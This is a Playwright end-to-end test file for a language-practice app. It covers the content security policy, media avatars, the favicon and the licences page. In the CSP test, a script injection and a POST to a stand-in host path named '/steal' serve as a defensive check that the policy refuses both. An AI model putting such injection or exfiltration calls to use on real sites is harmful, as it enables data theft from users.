import { expect, type Page, test } from "@playwright/test";
import { SCREENSHOT_DIR, screenshot, setPageClock, signIn } from "./app_session";
import { addRule, E2E_BACKEND, resetBackend } from "./backend";
import { markHomeGuideSeen } from "./practice_session";

test.beforeEach(async () => {
  await resetBackend();
});

async function signInOnboarded(page: Page, phone: string): Promise<void> {
  const seeded = await fetch(`${E2E_BACKEND}/__control/account/users`, {
    method: "POST",
    headers: { "content-type": "application/json" },
    body: JSON.stringify({ phone, onboarded: true }),
  });
  // On the run's time line, as the stand-in is (it may be moved to another day).
  await setPageClock(page);
  await page.goto("/");
  // The first-run guide would hold the whole screen; these tests are about the built page.
  await markHomeGuideSeen(page, ((await seeded.json()) as { user_id: string }).user_id);
  await signIn(page, phone);
  await expect(page.getByTestId("home-tab-1")).toHaveAttribute("aria-current", "page", { timeout: 15_000 });
}

/** Collects the page's policy violations from the first script on. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs before the page's own scripts on every load, so each load also starts with
  // an empty list.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test("the built app runs under its content security policy, which refuses injected code", async ({
  page,
}) => {
  const violations = await recordViolations(page);
  await signInOnboarded(page, "13800007171");
  await page.getByTestId("home-tab-4").click();
  await expect(page.getByTestId("home-tab-4")).toHaveAttribute("aria-current", "page");
  // Signing in, the shell and the profile reached the backend without a single refusal.
  expect(await violations()).toEqual([]);

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  // The app and the backend sit on different ports, so 'self' doesn't cover the backend and its
  // address must be listed.
  expect(policy).toContain(`connect-src 'self' ${E2E_BACKEND}`);
  expect(policy).toContain("object-src 'none'");

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { __ran?: boolean };
    const inline = document.createElement("script");
    inline.textContent = "window.__ran = true";
    // An inline script runs during the append if it is allowed, so the flag is settled by the next
    // line.
    document.head.append(inline);
    let fetched = true;
    try {
      // An unreachable host would make this reject too; the violation checked at the end shows
      // that the policy was the cause.
      await fetch("https://elsewhere.example/steal", { method: "POST", body: "x" });
    } catch {
      fetched = false;
    }
    // Leaves time for the violation events to arrive before the list is read.
    await new Promise((resolve) => setTimeout(resolve, 50));
    return { ran: w.__ran === true, fetched };
  });
  expect(outcome).toEqual({ ran: false, fetched: false });
  const refused = await violations();
  // Compared by prefix because a browser may report the narrower script-src-elem, as in
  // "script-src-elem inline".
  expect(refused.some((v) => v.startsWith("script-src"))).toBe(true);
  expect(refused).toContain("connect-src https://elsewhere.example/steal");
});

test("an avatar on a media host of the backend is downloaded and shown under the policy", async ({
  page,
}) => {
  const media = process.env.E2E_MEDIA_URL!;
  expect(new URL(media).origin).not.toBe(new URL(E2E_BACKEND).origin);
  const violations = await recordViolations(page);
  await addRule({
    path: "/api/leaderboard/daily",
    action: "status",
    status: 200,
    body: {
      my_public: true,
      limit: 100,
      entries: [
        {
          checkin_id: "ck-media",
          rank: 1,
          score: 91,
          like_count: 0,
          liked_by_me: false,
          is_me: false,
          user: { display_name: "远方的小鹿", avatar_url: `${media}/media/avatars/coral.png` },
        },
      ],
    },
  });
  await signInOnboarded(page, "13800007373");
  await page.getByTestId("home-tab-0").click();
  const avatar = page.getByTestId("leaderboard-row").first().getByRole("img", { name: "远方的小鹿" });
  await expect(avatar).toHaveAttribute("data-avatar", "picture");
  expect(await violations()).toEqual([]);
});

test("the web build has its icon", async ({ page, request }) => {
  const icon = await request.get("/favicon.ico");
  expect(icon.status()).toBe(200);
  // Rules out an HTML page answered with status 200 in the icon's place.
  expect(icon.headers()["content-type"]).toMatch(/image/);
  await page.goto("/");
  const href = await page.locator('link[rel="icon"]').first().getAttribute("href");
  expect((await request.get(href!)).status()).toBe(200);
});

test("the licences page lists every shipped package with its licence text, and the dictionary", async ({
  page,
}) => {
  await signInOnboarded(page, "13800007272");
  await page.getByTestId("home-tab-4").click();
  await page.getByRole("button", { name: "关于" }).click();
  await page.getByRole("button", { name: "开源软件许可" }).click();
  await expect(page.getByRole("heading", { name: "潮雀口语" })).toBeVisible();
  await expect(page.getByText("版本 1.0.2")).toBeVisible();
  // Waits until the sign-in's message has gone, which keeps it out of the screenshot.
  await expect(page.getByText("验证码已发送")).toHaveCount(0, { timeout: 10_000 });
  await screenshot(page, "licences_page");
  for (const name of ["ECDICT", "react", "react-router", "@capacitor/core", "@capacitor/android"]) {
    // The exact match keeps "react" from also finding the "react-router" section, which would
    // break the count of 1.
    const entry = page.locator("section").filter({ has: page.getByRole("heading", { name, exact: true }) });
    await expect(entry, name).toHaveCount(1);
    await expect(entry, name).toContainText("Permission is hereby granted, free of charge");
    if (name !== "ECDICT" && name !== "@capacitor/android")
      await entry.screenshot({ path: `${SCREENSHOT_DIR}/licences_${name.replace(/\W+/g, "_")}.png` });
  }
});
